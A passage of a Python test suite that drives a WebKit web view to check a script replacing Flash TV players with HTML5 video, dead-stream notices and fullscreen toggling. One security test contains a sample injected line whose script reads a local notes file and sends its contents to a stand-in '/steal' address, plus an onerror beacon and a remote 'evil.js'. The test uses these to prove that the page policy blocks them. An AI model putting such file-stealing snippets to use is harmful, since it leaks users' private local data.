    if (data.includes(texts.dead)) kinds.set(walker.currentNode.parentElement.closest('div'), 'dead');
  }
  const rect = (e) => {
    const r = e.getBoundingClientRect();
    return [Math.round(r.left), Math.round(r.top), Math.round(r.width), Math.round(r.height)];
  };
  const attributes = (e) => Object.fromEntries([...e.attributes].map((a) => [a.name, a.value]));
  const shown = [];
  const walk = (parent) => {
    for (const e of parent.children) {
      const style = getComputedStyle(e);
      if (e.localName === 'video') {
        shown.push({kind: 'video', src: e.getAttribute('src'), rect: rect(e),
                    controls: e.controls, autoplay: e.autoplay, muted: e.muted,
                    playsinline: e.hasAttribute('playsinline'), background: style.backgroundColor,
                    children: e.children.length});
      } else if (e.localName === 'iframe') {
        shown.push({kind: 'frame', src: e.getAttribute('src'), rect: rect(e), attributes: attributes(e)});
      } else if (kinds.has(e)) {
        const links = [...e.querySelectorAll('a')];
        const buttons = [...e.querySelectorAll('button')];
        const text = e.querySelector('p') || e;
        shown.push({kind: kinds.get(e), rect: rect(e), background: style.backgroundColor,
                    colour: getComputedStyle(text).color, text: e.innerText,
                    links: links.map((a) => [a.href, a.textContent]),
                    buttons: buttons.map((b) => [b.textContent, rect(b)]),
                    elements: e.querySelectorAll('*').length});
      } else {
        shown.push({kind: 'other', tag: e.localName});
        walk(e);
      }
    }
  };
  walk(document.body);
  return JSON.stringify({shown: shown, flash: document.querySelectorAll('object, embed').length});
})()
""" % json.dumps({"notice": NOTICE_TEXT, "dead": DEAD_TEXT})

# How far the first video has played, without waiting.
PLAY_PROBE = r"""
(() => {
  const v = document.querySelector('video');
  return JSON.stringify(v ? {time: v.currentTime, paused: v.paused, error: v.error ? v.error.code : 0,
                             width: v.videoWidth, height: v.videoHeight, src: v.getAttribute('src'),
                             readyState: v.readyState, networkState: v.networkState} : null);
})()
"""

# Conditions the steps wait for.
PLAYED = ("(() => { const v = document.querySelector('video');"
          " return !!v && (!!v.error || v.currentTime >= %g); })()" % PLAYED_SECONDS)
DEAD_SHOWN = "document.body.innerText.includes(%s)" % json.dumps(DEAD_TEXT)
NO_DEAD_SHOWN = "!" + DEAD_SHOWN
# In fullscreen once the window has taken the whole screen (a click before
# that may land where the window no longer is); out of it once the view is
# the browser area's size again.
FULLSCREEN = ("(() => { const f = document.fullscreenElement || document.webkitFullscreenElement;"
              " return !!f && f.localName === 'video' && innerWidth === screen.width"
              " && innerHeight === screen.height; })()")
NOT_FULLSCREEN = ("!(document.fullscreenElement || document.webkitFullscreenElement)"
                  " && innerWidth === 590 && innerHeight === 330")


def summary(item):
    """One shown element in the form of the table's expectations."""
    if item["kind"] in ("video", "frame"):
        return [item["kind"], item["src"], item["rect"][2:]]
    if item["kind"] in ("notice", "dead"):
        return [item["kind"], item["links"][0][0] if item["links"] else None, item["rect"][2:]]
    return item["tag"]


def expected_summary(shown):
    return json.loads(json.dumps(shown))


# ---------------------------------------------------------------------------
# The engine's side: run as a child process on the virtual desktop.


# What the program's scheme names its files' types by: no charset, so a page
# is read in the view's default code page.
LOCAL_CONTENT_TYPES = {".htm": "text/html", ".html": "text/html", ".js": "text/javascript",
                       ".css": "text/css", ".txt": "text/plain", ".jpg": "image/jpeg", ".png": "image/png"}


def render_job(job_path):
    """Loads each page of the job in one web view, runs its steps and writes
    what they read back, as JSON, to the job's output file."""
    import gi
    gi.require_version("Gtk", "3.0")
    gi.require_version("WebKit2", "4.1")
    gi.require_version("Soup", "3.0")
    from gi.repository import Gio, GLib, Gtk, Soup, WebKit2

    with open(job_path) as f:
        job = json.load(f)
    direct = urllib.request.build_opener(urllib.request.ProxyHandler({}))

    def control(action, payload=None):
        data = None if payload is None else json.dumps(payload).encode()
        request = urllib.request.Request(job["control"] + action, data=data,
                                         headers={"Content-Type": "application/json"})
        with direct.open(request, timeout=30) as reply:
            return json.loads(reply.read().decode())

    served = os.path.realpath(job["served"])

    def serve(request):
        """The program's scheme: the files under the job's folder and nothing
        else, each with the program's headers."""
        address = urllib.parse.urlsplit(request.get_uri())
        path = os.path.realpath(urllib.parse.unquote(address.path))
        data = None
        if address.netloc in ("", "localhost") and path.startswith(served + os.sep) and os.path.isfile(path):
            with open(path, "rb") as f:
                data = f.read()
        if data is None:
            request.finish_error(GLib.Error.new_literal(Gio.io_error_quark(), "No such page",
                                                        int(Gio.IOErrorEnum.NOT_FOUND)))
            return
        response = WebKit2.URISchemeResponse.new(Gio.MemoryInputStream.new_from_bytes(GLib.Bytes.new(data)),
                                                 len(data))
        content_type = LOCAL_CONTENT_TYPES.get(os.path.splitext(path)[1].lower(), "application/octet-stream")
        response.set_content_type(content_type)
        # The headers stand for the response's own, its type too: without
        # it, "nosniff" would refuse the player script.
        headers = Soup.MessageHeaders.new(Soup.MessageHeadersType.RESPONSE)
        headers.append("Content-Type", content_type)
        headers.append("Content-Security-Policy", job["policy"])
        headers.append("X-Content-Type-Options", "nosniff")
        response.set_http_headers(headers)
        request.finish_with_response(response)

    settings = WebKit2.Settings()
    # As the program's view: pages without a charset are in code page 1251,
    # and local pages reach no other local file.
    settings.set_default_charset("windows-1251")
    settings.set_allow_file_access_from_file_urls(False)
    settings.set_allow_universal_access_from_file_urls(False)
    view = WebKit2.WebView(settings=settings, is_ephemeral=True)
    context = view.get_context()
    context.register_uri_scheme(LOCAL_SCHEME, serve)
    context.get_security_manager().register_uri_scheme_as_local(LOCAL_SCHEME)
    # A real window: WebKit holds back media in a page that is not shown.
    window = Gtk.Window()
    window.set_default_size(590, 330)
    window.add(view)
    window.show_all()

    results = []
    state = {}

    def evaluate(script, then):
        def done(source, result):
            try:
                then(json.loads(view.evaluate_javascript_finish(result).to_string()))
            except GLib.Error as error:
                fail("evaluating a script: " + error.message)
        view.evaluate_javascript(script, -1, None, None, None, done)

    def fail(message):
        state["result"]["error"] = message
        finish()

    def finish():
        for source in state.pop("timers", []):
            GLib.source_remove(source)
        results.append(state.pop("result"))
        state.clear()
        GLib.idle_add(next_page)

    def next_page():
        if len(results) == len(job["pages"]):
            Gtk.main_quit()
            return False
        page = job["pages"][len(results)]
        state["page"] = page
        state["result"] = {"start": time.monotonic(), "probes": [], "waited": []}
        state["timers"] = [GLib.timeout_add(int(RENDER_TIMEOUT * 1000), timed_out)]
        view.load_uri(page["uri"])
        return False

    def timed_out():
        state["timers"] = []
        fail("the page did not finish loading within %g s" % RENDER_TIMEOUT)
        return False

    # The steps start once the page is committed: a video that waits for its
    # stream holds back the page's load event, which is then never reached.
    def loaded(_view, event):
        if event != WebKit2.LoadEvent.COMMITTED or state.get("loading_done") or "page" not in state:
            return
        state["loading_done"] = True
        for source in state.pop("timers", []):
            GLib.source_remove(source)
        state["loaded_at"] = time.monotonic()
        run_step(0)

    def failed(_view, _event, uri, error):
        if "page" in state and not state.get("loading_done") and uri == state["page"]["uri"]:
            fail("%s: %s" % (uri, error.message))
        return False

    def poll(check, timeout, then):
        """Calls check(done) every 100 ms; check calls done(True) to stop."""
        deadline = time.monotonic() + timeout

        def round_():
            def done(stop):
                if stop:
                    then(True)
                elif time.monotonic() > deadline:
                    then(False)
                else:
                    GLib.timeout_add(100, round_)
            check(done)
            return False
        round_()

    def logged_since_start():
        return [e["url"] for e in control("log") if e["start"] >= state["result"]["start"]]

    def run_step(index):
        steps = state["page"]["steps"]
        if index == len(steps):
            finish()
            return
        step = steps[index]
        kind = step[0]
        result = state["result"]
        after = lambda *_: run_step(index + 1)  # noqa: E731
        if kind == "shown":
            # Until the page shows what is expected and the site has seen
            # every expected request; what was last read is reported.
            expected, requests = step[1], step[2]

            def check(done):
                def read(shown):
                    result["shown"] = shown
                    got = [summary(item) for item in shown["shown"]]
                    done(got == expected and set(requests) <= set(logged_since_start()))
                evaluate(job["probe"], read)
            poll(check, RENDER_TIMEOUT, after)
        elif kind == "wait":
            script, timeout, what = step[1], step[2], step[3]

            def check(done):
                evaluate("JSON.stringify((() => { try { return !!(%s); } catch (e) { return false; } })())"
                         % script, done)

            def waited(ok):
                if not ok:
                    fail("timed out after %g s waiting for %s" % (timeout, what))
                    return
                result["waited"].append(time.monotonic() - state["loaded_at"])
                run_step(index + 1)
            poll(check, timeout, waited)
        elif kind == "probe":
            def read(value):
                result["probes"].append(value)
                run_step(index + 1)
            evaluate(step[1], read)
        elif kind == "outlast":
            # Only to show that something does not happen within a span.
            GLib.timeout_add(int(step[1] * 1000), lambda: after() or False)
        elif kind == "control":
            control(step[1], step[2] if len(step) > 2 else {})
            run_step(index + 1)
        elif kind == "click":
            # A real pointer click at a point of the view, as the user makes it.
            x, y, count = step[1], step[2], step[3]
            toplevel = view.get_toplevel()
            dx, dy = view.translate_coordinates(toplevel, 0, 0)
            origin = toplevel.get_window().get_origin()
            sx, sy = origin[-2] + dx + x, origin[-1] + dy + y
            # xdotool's --sync move to where the pointer already is (the
            # retry button of the page before) waits some 15 s for nothing.
            _, px, py = toplevel.get_display().get_default_seat().get_pointer().get_position()
            move = [] if (px, py) == (sx, sy) else ["mousemove", "--sync", str(sx), str(sy)]
            subprocess.run(["xdotool"] + move + ["click", "--repeat", str(count), "--delay", "120", "1"],
                           check=True)
            run_step(index + 1)
        else:
            fail("unknown step %r" % kind)

    view.connect("load-changed", loaded)
    view.connect("load-failed", failed)
    GLib.idle_add(next_page)
    Gtk.main()
    with open(job["output"], "w") as f:
        json.dump(results, f)


# ---------------------------------------------------------------------------
# The tests' side.


def shown_step(shown, requests):
    return ["shown", expected_summary(shown), list(requests)]


def wait_step(script, what, timeout=RENDER_TIMEOUT):
    return ["wait", script, timeout, what]


class PlayerScriptTest(DesktopAndSiteTest):
    # The addresses below are spelt out, so the site's host is fixed.
    SITE_HOST = "tv.example"
    SCRATCH_PREFIX = "zirta-player-script-"

    @classmethod
    def setUpClass(cls):
        cls.python = require_gi_python("python3-gi, gir1.2-webkit2-4.1 and gir1.2-soup-3.0 are",
                                       ("Gtk", "3.0"), ("WebKit2", "4.1"), ("Soup", "3.0"))
        super().setUpClass()

    def page(self, line, frag=None, steps=(), beside=None):
        """A player page for the line (bytes) in a folder of its own with the
        script (and the files of beside, name to bytes) beside it, and the
        steps to run on it."""
        # Only what is under "pages" is served.
        pages = os.path.join(self.scratch, "pages")
        os.makedirs(pages, exist_ok=True)
        directory = os.path.join(pages, "канал %d #" % len(os.listdir(pages)))
        os.makedirs(directory)
        shutil.copy(SCRIPT, os.path.join(directory, "js000000.js"))
        for name, data in (beside or {}).items():
            with open(os.path.join(directory, name), "wb") as f:
                f.write(data)
        path = os.path.join(directory, "TV.htm")
        with open(path, "wb") as f:
            f.write(PLAYER_PAGE_HEAD + line + b"\r\n")
        # As the program names its local pages.
        uri = LOCAL_SCHEME + "://" + urllib.parse.quote(path) + ("#" + frag if frag else "")
        return {"uri": uri, "steps": [list(s) for s in steps]}

    def render(self, pages):
        """Loads the pages one after another in one view; returns what each
        page's steps read back."""
        job = os.path.join(self.scratch, "job.json")
        output = os.path.join(self.scratch, "results.json")
        with open(job, "w") as f:
            json.dump({"pages": pages, "probe": PROBE, "output": output,
                       "control": self.site.proxy_url + "/__control/",
                       "served": os.path.join(self.scratch, "pages"), "policy": local_page_policy()}, f)
        env = self.desktop.env(self.site.env())
        # https too goes to the loopback site (which refuses tunnels), so no
        # address of these pages is ever looked up or reached elsewhere.
        env["https_proxy"] = env["HTTPS_PROXY"] = self.site.proxy_url
        timeout = 60 + len(pages) * (RENDER_TIMEOUT + PLAY_TIMEOUT)
        run = subprocess.run([self.python, os.path.abspath(__file__), "--render", job], env=env,
                             capture_output=True, text=True, timeout=timeout)
        if run.returncode != 0 or not os.path.exists(output):
            self.fail("the engine exited with %s:\n%s" % (run.returncode, run.stderr[-4000:]))
        with open(output) as f:
            results = json.load(f)
        for result in results:
            if "error" in result:
                self.fail(result["error"])
        return results

    def requests_by_page(self, results):
        """The addresses the site was asked for while each page was shown."""
        log = self.site.log()
        starts = [r["start"] for r in results] + [float("inf")]
        return [sorted({e["url"] for e in log if starts[i] <= e["start"] < starts[i + 1]})
                for i in range(len(results))]

    def check_shown(self, shown, expected):
        self.assertEqual(shown["flash"], 0, "a flash player is left in the page")
        self.assertEqual([summary(item) for item in shown["shown"]], expected_summary(expected))
        for item in shown["shown"]:
            if item["kind"] == "video":
                self.assertEqual((item["controls"], item["autoplay"], item["muted"], item["playsinline"]),
                                 (True, True, True, True), item)
                self.assertEqual(item["background"], "rgb(0, 0, 0)")
                self.assertEqual(item["children"], 0)
            elif item["kind"] == "frame":
                wanted = dict(FRAME_ATTRIBUTES, src=item["src"])
                self.assertEqual(item["attributes"], wanted)
            elif item["kind"] in ("notice", "dead"):
                self.assertIn(NOTICE_TEXT if item["kind"] == "notice" else DEAD_TEXT, item["text"])
                self.assertEqual(item["background"], "rgb(20, 20, 20)")
                self.assertEqual(item["colour"], "rgb(144, 144, 144)")
                self.assertLessEqual(len(item["links"]), 1)
                for _, text in item["links"]:
                    self.assertEqual(text, LINK_TEXT)
                own = [text for text, _ in item["buttons"] if text in OWN_PLAYER_TEXTS]
                buttons = len(item["buttons"]) - len(own)
                self.assertEqual(buttons, 1 if item["kind"] == "dead" else 0)
                # A dead stream's address is the user's own player's.
                self.assertEqual(own, OWN_PLAYER_TEXTS if item["kind"] == "dead" else own and OWN_PLAYER_TEXTS)
                # The sentence, the buttons and at most the link: nothing of
                # the page's.
                self.assertEqual(item["elements"], 1 + len(item["buttons"]) + len(item["links"]))
                if item["kind"] == "dead":
                    self.check_retry_button(item)

    def check_retry_button(self, item):
        text, (x, y, width, height) = item["buttons"][0]
        self.assertEqual(text, RETRY_TEXT)
        left, top, box_width, box_height = item["rect"]
        self.assertEqual((width, height), RETRY_SIZE)
        # Centred in the box, as the script's heading says.
        self.assertLessEqual(abs(x + width / 2 - (left + box_width / 2)), 1, item)
        self.assertLessEqual(abs(y + height / 2 - (top + box_height / 2)), 1, item)

    # -- what replaces a flash player -----------------------------------------

    def test_flash_players_become_videos_or_notices(self):
        # Every http address answers with headers and then stalls: the table
        # is about what replaces the player and what is fetched, and the
        # watch would need its 15 s to speak.
        self.site.override(prefix="http://", status=200, stall_after=0, content_type="video/mp4")
        pages = [self.page(line.encode("utf-8"), frag, [shown_step(shown, requests)])
                 for _, line, frag, shown, requests in CASES]
        results = self.render(pages)
        fetched = self.requests_by_page(results)
        for (name, line, frag, shown, requests), result, got in zip(CASES, results, fetched):
            with self.subTest(name, line=line, fragment=frag):
                self.check_shown(result["shown"], shown)
                self.assertEqual(got, sorted(requests), "the addresses asked for")

    def test_line_in_code_page_1251_with_stream(self):
        # A site in the Cyrillic code page: the line's own bytes stay 8-bit.
        self.site.override(prefix="http://", status=200, stall_after=0, content_type="video/mp4")
        line = obj(SWF, flashvars("title=Первый канал&amp;file=http://cdn.example/ч.mp4")).encode("cp1251")
        shown = [video("http://cdn.example/%D1%87.mp4")]
        result = self.render([self.page(line, None, [shown_step(shown, ["http://cdn.example/%D1%87.mp4"])])])[0]
        self.check_shown(result["shown"], shown)

    def test_sample_channel_video_plays_and_relative_stream_reaches_the_site(self):
        line = obj(SWF, flashvars("file=../../video/demo.webm&amp;title=demo")).encode()
        shown = [video("http://tv.example/video/demo.webm")]
        steps = [shown_step(shown, ["http://tv.example/video/demo.webm"]),
                 wait_step(PLAYED, "the video to play", PLAY_TIMEOUT), ["probe", PLAY_PROBE]]
        result = self.render([self.page(line, fragment(channel(0)), steps)])[0]
        self.check_shown(result["shown"], shown)
        self.check_played(result["probes"][0])

    def test_line_scripts_neither_run_nor_send(self):
        # The line reads the user's file beside the page and sends it away:
        # from an inline script, an event attribute and a script of the web.
        # Its script-built player beside them plays; nothing else is asked
        # for, then or once the broken picture has failed.
        secret = "my notes: the door code is 4711"
        line = ("<script>var x=new XMLHttpRequest();x.open('GET','notes.txt',false);x.send();"
                "new Image().src='http://tv.example/steal?'+encodeURIComponent(x.responseText)</script>"
                "<img src=x onerror=\"new Image().src='http://tv.example/steal2'\">"
                '<script src="http://tv.example/evil.js"></script>'
                '<div id="p"></div><script>swfobject.embedSWF("http://tv.example/jw/player.swf", "p", "590", "330",'
                ' "9", false, {file: "http://tv.example/video/demo.webm"})</script>')
        shown = ["img", "script", video(DEMO), "script"]
        pictures_done = "[...document.images].every((image) => image.complete)"
        steps = [shown_step(shown, [DEMO]), wait_step(PLAYED, "the video to play", PLAY_TIMEOUT),
                 wait_step(pictures_done, "the broken picture to fail"), ["probe", PLAY_PROBE]]
        page = self.page(line.encode(), fragment(channel(3)), steps, beside={"notes.txt": secret.encode()})
        result = self.render([page])[0]
        self.check_shown(result["shown"], shown)
        self.check_played(result["probes"][0])
        asked = [e["url"] for e in self.site.log()]
        for path in ("/steal", "/steal2", "/evil.js"):
            self.assertEqual([u for u in asked if urllib.parse.urlsplit(u).path == path], [], asked)
        self.assertEqual(set(asked), {DEMO})

    def check_played(self, played, src="http://tv.example/video/demo.webm"):
        self.assertIsNotNone(played)
        self.assertEqual(played["src"], src)
        self.assertEqual(played["error"], 0, "the engine could not play the sample video")
        self.assertEqual((played["width"], played["height"]), (320, 180), played)
        self.assertGreaterEqual(played["time"], PLAYED_SECONDS, played)
        self.assertFalse(played["paused"])

    # -- the dead-stream notice ----------------------------------------------

    def test_dead_stream_notice_then_retry_plays(self):
        # name, player line, fragment, how the site spoils the stream,
        # the notice's link.
        demo = "http://tv.example/video/demo.webm"
        cases = [
            ("flash stream answering 404", obj(SWF, flashvars("file=../../video/demo.webm")), fragment(channel(0)),
             {"status": 404}, channel(0)),
            ("program-written video answering 404", program_video(demo), None,
             {"status": 404}, "http://tv.example/"),
            ("the page's own video, given beside an RTMP player, answering 404",
             obj(SWF, flashvars("streamer=rtmp://live.example/app&amp;file=ch")),
             fragment(channel(1), video=demo), {"status": 404}, channel(1)),
        ]
        for name, line, frag, spoil, link in cases:
            with self.subTest(name):
                self.site.reset()
                self.site.override(url=demo, **spoil)
                steps = [wait_step(DEAD_SHOWN, "the dead-stream notice"), ["probe", PROBE],
                         # The site is mended; the retry button is where
                         # the script says it is.
                         ["control", "reset"], ["click", RETRY_POINT[0], RETRY_POINT[1], 1],
                         wait_step(NO_DEAD_SHOWN, "the notice to go"),
                         wait_step(PLAYED, "the video to play again", PLAY_TIMEOUT),
                         ["probe", PLAY_PROBE], ["probe", PROBE]]
                result = self.render([self.page(line.encode(), frag, steps)])[0]
                before, played, after = result["probes"]
                self.check_shown(before, [dead(link)])
                self.check_played(played)
                self.assertEqual([summary(item) for item in after["shown"]], expected_summary([video(demo)]))
                video_item = after["shown"][0]
                self.assertEqual((video_item["controls"], video_item["autoplay"], video_item["muted"],
                                  video_item["playsinline"], video_item["background"]),
                                 (True, True, True, True, "rgb(0, 0, 0)"))
                # Since the site was mended, nothing but the stream.
                self.assertEqual({e["url"] for e in self.site.log()}, {demo})

    def test_stalled_stream_notice_after_the_watch(self):
        demo = "http://tv.example/video/demo.webm"
        # Headers and not a byte more: the program's own video never shows a
        # frame.
        self.site.override(url=demo, stall_after=0)
        steps = [wait_step("!!document.querySelector('video')", "the video"), ["probe", PLAY_PROBE],
                 wait_step(DEAD_SHOWN, "the dead-stream notice", WATCH_SECONDS + RENDER_TIMEOUT),
                 ["probe", PROBE]]
        result = self.render([self.page(program_video(demo).encode(), None, steps)])[0]
        started, shown = result["probes"]
        self.assertEqual((started["error"], started["readyState"]), (0, 0), started)
        # No link to a channel page the program did not name: the stream's site.
        self.check_shown(shown, [dead("http://tv.example/")])
        # The watch's full span passed first.
        self.assertGreaterEqual(result["waited"][-1], WATCH_SECONDS)

    def test_video_that_stops_moving_gets_the_notice(self):
        # A playing video whose clock stands still, not paused by the user.
        # The engine starts a file download only once it has the whole of
        # it, so the site cannot stall a stream halfway through playing;
        # a playback rate of 0 leaves the video the same way: playing, not
        # paused, not ended, and making no progress.
        demo = "http://tv.example/video/demo.webm"
        freeze = "JSON.stringify(document.querySelector('video').playbackRate = 0)"
        steps = [wait_step(PLAYED, "the video to play", PLAY_TIMEOUT), ["probe", freeze], ["probe", PLAY_PROBE],
                 wait_step(DEAD_SHOWN, "the dead-stream notice", WATCH_SECONDS + RENDER_TIMEOUT),
                 ["probe", PROBE]]
        result = self.render([self.page(obj(SWF, flashvars("file=" + demo)).encode(), fragment(channel(2)), steps)])[0]
        _, frozen, shown = result["probes"]
        self.assertEqual((frozen["error"], frozen["paused"]), (0, False), frozen)
        self.assertGreaterEqual(frozen["time"], PLAYED_SECONDS, frozen)
        self.check_shown(shown, [dead(channel(2))])
        # A whole span without progress passed first (less the watch's tick).
        self.assertGreaterEqual(result["waited"][-1] - result["waited"][0], WATCH_SECONDS - 1.0)

    def test_ended_video_keeps_its_place(self):
        # The demo plays to its end (8 s) and stops there: an ended video is
        # no dead one, however long it then stands still.
        demo = "http://tv.example/video/demo.webm"
        ended = "(() => { const v = document.querySelector('video'); return !!v && v.ended; })()"
        steps = [wait_step(ended, "the video to end", PLAY_TIMEOUT), ["outlast", WATCH_SECONDS + 2], ["probe", PROBE]]
        result = self.render([self.page(program_video(demo).encode(), None, steps)])[0]
        self.check_shown(result["probes"][0], [video(demo)])

    # -- fullscreen -------------------------------------------------------------

    def test_double_click_toggles_fullscreen(self):
        demo = "http://tv.example/video/demo.webm"
        steps = [wait_step(PLAYED, "the video to play", PLAY_TIMEOUT),
                 ["click", 295, 120, 2], wait_step(FULLSCREEN, "the video in fullscreen"),
                 # Elsewhere: two more clicks on the same spot so soon would
                 # count as a triple click.
                 ["click", 400, 200, 2], wait_step(NOT_FULLSCREEN, "fullscreen to end"),
                 ["probe", PROBE]]
        result = self.render([self.page(program_video(demo).encode(), None, steps)])[0]
        self.check_shown(result["probes"][0], [video(demo)])


if __name__ == "__main__" and sys.argv[1:2] == ["--render"]:
    render_job(sys.argv[2])
elif __name__ == "__main__":
    unittest.main()
